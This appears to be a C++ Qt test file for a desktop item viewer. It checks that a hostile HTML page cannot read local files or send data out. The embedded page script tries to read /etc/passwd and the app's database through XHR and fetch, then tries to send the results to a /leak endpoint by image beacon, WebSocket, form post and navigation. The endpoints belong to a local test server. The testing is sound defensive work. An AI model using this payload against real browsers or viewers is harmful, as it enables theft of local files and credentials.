// SPDX-License-Identifier: GPL-3.0-or-later
// A hostile item page in the real viewer: whatever it tries, it reads no
// file outside the item folders, sends nothing but the image requests a
// page may make, runs no command and starts no outside program.
#include <QApplication>
#include <QDir>
#include <QFile>
#include <QListView>
#include <QSignalSpy>
#include <QTabWidget>
#include <QTest>
#include <QVBoxLayout>
#include <QWebEngineView>
#include <memory>

#include "core/app/error_log.h"
#include "core/app/global_startup.h"
#include "core/base/clock.h"
#include "core/storage/tdm.h"
#include "core/views/viewer_rules.h"
#include "gui/shell/qt_main_thread.h"
#include "gui/views/content_views.h"
#include "gui/views/item_list_model.h"
#include "gui/views/item_viewer.h"
#include "gui/views/viewer_schemes.h"
#include "support/bookmarks.h"
#include "support/fixed_day.h"
#include "support/local_http_server.h"
#include "support/temp_home.h"

namespace pw {

namespace {

using test::kTenOClock;
using test::kToday;

// Shows prepared item pages in the real web view and then looks for traces of what they managed to
// do. A local server counts requests, signal spies catch commands, and a substitute xdg-open logs
// whatever is handed to the desktop. Each test starts from a fresh home folder, store and window
// built by init(); AddItem stores a page as a retrieved item, and Show selects it in the list and
// waits for the load. Initialise() is called before an item is shown, and main puts the substitute
// first on PATH before the application starts.
constexpr int kBound = 60000;

QString Q(const std::string& s) {
    return QString::fromStdString(s);
}

// Where the stand-in xdg-open writes what it was asked to open.
QString OpenedLog() {
    // A fixed path, because main writes it into the script while init() and the test look it up
    // separately.
    return QDir::tempPath() + "/pagewren-hostile-xdg-open.log";
}

// The attacks a fetched page can carry, each aimed at a path of the hostile
// server that must never be asked for.
const char* const kAttackPaths[] = {"/xhr",     "/fetch",   "/ws",  "/events",  "/form",
                                    "/beacon",  "/open",    "/nav", "/refresh", "/frame",
                                    "/onerror", "/console", "/leak"};

std::string HostilePage(const std::string& base, const std::string& home) {
    const std::string db = "pagewren://home" + home + "Data/pagewren.db";
    // Attempts that may throw or be refused carry their own handler, so one blocked call does not
    // keep the later ones from running. Whatever a read yields would be sent to /leak, which makes
    // a successful read visible as a request.
    return "<html><head><meta http-equiv='refresh' content='1;url=" + base +
           "/refresh'></head><body>"
           "<p id='shown'>hostile</p>"
           "<img id='picture' src='" +
           base +
           "/img.gif'>"
           "<img src='nowhere.gif' onerror=\"new Image().src='" +
           base +
           "/onerror'\">"
           "<iframe src='" +
           home +
           "Content/Other/page.htm'></iframe>"
           "<iframe src='" +
           base +
           "/frame'></iframe>"
           "<form id='f' method='post' action='" +
           base +
           "/form'><input name='x' value='1'></form>"
           "<a id='blank' target='_blank' href='" +
           base +
           "/open'>x</a>"
           "<script>"
           "function send(t){new Image().src='" +
           base +
           "/leak?'+encodeURIComponent(t);}"
           "try{var x=new XMLHttpRequest();x.open('GET','file:///etc/passwd',false);x.send();"
           "send(x.responseText);}catch(e){}"
           "try{var y=new XMLHttpRequest();y.open('GET','" +
           db +
           "',false);y.send();"
           "send(y.responseText);}catch(e){}"
           "try{var z=new XMLHttpRequest();z.open('GET','" +
           base +
           "/xhr',false);z.send();}catch(e){}"
           "fetch('file://" +
           home +
           "Data/pagewren.db').then(function(r){return r.text();})"
           ".then(send,function(){});"
           "fetch('" +
           base +
           "/fetch',{method:'POST',body:'x'}).catch(function(){});"
           "try{new WebSocket('" +
           "ws" + base.substr(4) +
           "/ws');}catch(e){}"
           "try{new EventSource('" +
           base +
           "/events');}catch(e){}"
           "new Image().src='" +
           base +
           "/beacon';"
           "navigator.sendBeacon && navigator.sendBeacon('" +
           base +
           "/beacon','x');"
           "console.log('\\u0001pagewren-internal int://QUIT');"
           "console.log('\\u0001pagewren-internal int://ANB');"
           "console.info('\\u0001pagewren-internal " +
           base +
           "/console');"
           "console.info('\\u0001pagewren-internal file:///etc/passwd');"
           "window.open('" +
           base +
           "/open');"
           "document.getElementById('blank').click();"
           "document.getElementById('f').submit();"
           "setTimeout(function(){location.href='int://QUIT';},50);"
           "setTimeout(function(){location.href='" +
           base +
           "/nav';},100);"
           "</script></body></html>";
}

}  // namespace

class HostileViewerTest : public QObject {
    Q_OBJECT

    std::unique_ptr<test::TempHome> home_;
    // Outlives the error log, which is given a pointer to it.
    std::unique_ptr<QtMainThread> main_;
    std::unique_ptr<ErrorLog> errorLog_;
    GlobalSettings settings_;
    std::unique_ptr<TDM> dm_;
    std::unique_ptr<QWidget> window_;
    // Owned by window_, its parent, and gone once that is reset.
    ContentViews* views_ = nullptr;

    QWebEngineView* Viewer() const { return qobject_cast<QWebEngineView*>(views_->Viewer()); }

    // An item needs a bookmark to belong to, so that is stored first; the returned item id is what
    // Show looks up.
    int32_t AddItem(const std::string& title, const std::string& output) {
        bool replaced = false;
        const int32_t bookmark =
            test::StoreBookmark(*dm_, test::SubscribedBookmark(title, "download() { }"));
        int32_t viewed = 0;
        return dm_->WriteRetrieved("", bookmark, kToday, 0, title, output, viewed, replaced);
    }

    bool Show(int32_t id) {
        // Set up before the row is selected, so that a quick load cannot finish unseen.
        QSignalSpy loaded(Viewer(), &QWebEngineView::loadFinished);
        auto* list = window_->findChild<QListView*>("RetrievedListBox");
        // The cast is unchecked and relies on the list using ItemListModel directly; a proxy model
        // in between would break it.
        auto* model = static_cast<ItemListModel*>(list->model());
        const int row = model->RowOf(id);
        // An item missing from the list fails at once instead of using up the whole wait.
        if (row < 0) return false;
        list->setCurrentIndex(model->index(row, 0));
        // Any finished load counts; the success flag the signal carries is not looked at.
        return WaitPumping([&] { return !loaded.isEmpty(); }, kBound);
    }

  private slots:
    void init() {
        // A log left by an earlier run would otherwise count against this one.
        QFile::remove(OpenedLog());
        home_ = std::make_unique<test::TempHome>();
        TheStartup().AppFolder = home_->Path();
        TheStartup().TempFolder = home_->Path() + "tmp/";
        TheStartup().ExePath = QCoreApplication::applicationFilePath().toStdString();
        // Fixes the clock to the day that AddItem writes its items under.
        SetClock(std::make_shared<FixedClock>(DateTime{kToday, kTenOClock}));
        main_ = std::make_unique<QtMainThread>();
        errorLog_ = std::make_unique<ErrorLog>(home_->Path() + "Pagewren.ERR");
        errorLog_->SetMainThread(main_.get());
        // The global pointer does not own the log; cleanup() clears it before the log is
        // destroyed.
        SetTheErrorLog(errorLog_.get());
        settings_ = GlobalSettings{};
        dm_ = std::make_unique<TDM>(home_->Path() + "Data/", settings_);
        window_ = std::make_unique<QWidget>();
        views_ = new ContentViews(*dm_, Q(home_->Path()), window_.get());
        auto* tabs = new QTabWidget(window_.get());
        tabs->addTab(views_->CalendarTab(), "Calendar");
        tabs->addTab(views_->ListTab(), "List");
        auto* layout = new QVBoxLayout(window_.get());
        layout->addWidget(tabs);
        layout->addWidget(views_->Viewer(), 1);
        window_->resize(900, 700);
        window_->show();
    }

    void cleanup() {
        // Taken down against the order of construction: the views use the store, so the window
        // goes first, and the folder holding the files goes last.
        window_.reset();
        dm_.reset();
        SetTheErrorLog(nullptr);
        errorLog_.reset();
        main_.reset();
        SetClock(nullptr);
        home_.reset();
    }

    void aHostilePageReadsSendsAndRunsNothing() {
        test::LocalHttpServer server;
        // The length is given because the data holds zero bytes: 6 for the signature, 7 more and
        // the semicolon make 14, while a plain C string would end at the first zero.
        server.Serve("/img.gif", std::string("GIF89a\x01\x00\x01\x00\x00\x00\x00;", 14),
                     "image/gif");
        // The paths answer both GET and POST, so a request that got out would complete normally
        // and be counted.
        for (const char* path : kAttackPaths) {
            server.Serve(path, "x");
            server.Post(path, [](const httplib::Request&, httplib::Response& res) {
                res.set_content("x", "text/plain");
            });
        }
        const std::string home = home_->Path();
        // Another item's saved page, with a script, that a frame would show.
        QVERIFY(
            test::WriteFile(home + "Content/Other/page.htm",
                            "<script>new Image().src='" + server.Url("/frame") + "';</script>"));
        views_->Initialise();
        // The spies are in place before the page is shown, so a command raised during the load is
        // caught as well.
        QSignalSpy commands(views_, &ContentViews::Command);
        // The signal is named as text, so the match with the page's own signal is made at run time
        // and has to follow its exact signature.
        QSignalSpy pageCommands(Viewer()->page(), SIGNAL(InternalCommand(QString)));
        const int32_t id = AddItem("Hostile", HostilePage(server.BaseUrl(), home));
        QVERIFY(Show(id));
        // Remote images still load: the page has been shown and has run
        // whatever it could.
        QVERIFY(WaitPumping([&] { return server.Hits("/img.gif") > 0; }, kBound));
        // The timers fire at 50 and 100 ms and the refresh is due after 1 second, so 1500 ms
        // covers them all.
        QTest::qWait(1500);  // past the page's timers and its refresh

        for (const char* path : kAttackPaths) QVERIFY2(server.Hits(path) == 0, path);
        QCOMPARE(commands.count(), 0);
        QCOMPARE(pageCommands.count(), 0);
        QVERIFY2(!QFile::exists(OpenedLog()), qPrintable(OpenedLog()));
        // The viewer still shows the item's own output file, so none of the attempts to navigate
        // replaced it.
        QVERIFY(Viewer()->url().toString().endsWith(Q(std::string("/") + kOutputFileName)));
        QVERIFY(window_->isVisible());
    }

    void withoutRemoteImagesNothingLeavesAtAll() {
        test::LocalHttpServer server;
        server.Serve("/img.gif", "GIF89a", "image/gif");
        settings_.LoadRemoteImages = false;
        // Set in the test's settings and in the store's, before the views are initialised.
        dm_->Settings().LoadRemoteImages = false;
        views_->Initialise();
        const int32_t id =
            AddItem("Quiet", "<p id='shown'>quiet</p><img src='" + server.Url("/img.gif") + "'>");
        QVERIFY(Show(id));
        // That nothing arrives can only be shown by waiting; Show has already seen the load end.
        QTest::qWait(500);
        QCOMPARE(server.Hits("/img.gif"), 0);
    }

    void aUserClickOnALinkStillRunsItsCommand() {
        views_->Initialise();
        QSignalSpy commands(views_, &ContentViews::Command);
        // A block of 300 by 40 pixels gives the click at (30, 20) a target it hits even with a
        // small page margin.
        const int32_t id =
            AddItem("Links",
                    "<a id='l' href='int://ANB' style='display:block;width:300px;height:40px'>"
                    "add</a>");
        QVERIFY(Show(id));
        // The web view hands its input to an inner widget, and simulated clicks must go there to
        // reach the page.
        QWidget* target = Viewer()->focusProxy();
        QVERIFY(target != nullptr);
        QVERIFY(WaitPumping(
            [&] {
                // Clicked again on each try, as a page just loaded may not take input yet. Several
                // commands can come of it, so only the first is compared.
                QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(30, 20));
                return !commands.isEmpty();
            },
            kBound));
        QCOMPARE(commands.at(0).at(0).toString(), QString("ANB"));
    }
};

}  // namespace pw

int main(int argc, char** argv) {
    // A stand-in xdg-open first on PATH records whatever the program would
    // hand to the desktop.
    const QString bin = QDir::tempPath() + "/pagewren-hostile-bin";
    QDir().mkpath(bin);
    QFile script(bin + "/xdg-open");
    if (script.open(QIODevice::WriteOnly | QIODevice::Truncate)) {
        // Appends its arguments, so even one call creates the log file whose absence the test
        // checks.
        script.write(("#!/bin/sh\necho \"$@\" >> '" + pw::OpenedLog() + "'\n").toUtf8());
        script.close();
        // Without the execute right the search along PATH would pass over this script and find the
        // desktop's own.
        script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    }
    // Set before the application exists, so the processes it starts inherit it; the old PATH stays
    // behind for other tools.
    qputenv("PATH", (bin + ":" + qgetenv("PATH")).toUtf8());
    pw::RegisterViewerSchemes();
    QApplication app(argc, argv);
    pw::HostileViewerTest test;
    return QTest::qExec(&test, argc, argv);
}

#include "hostile_viewer_test.moc"
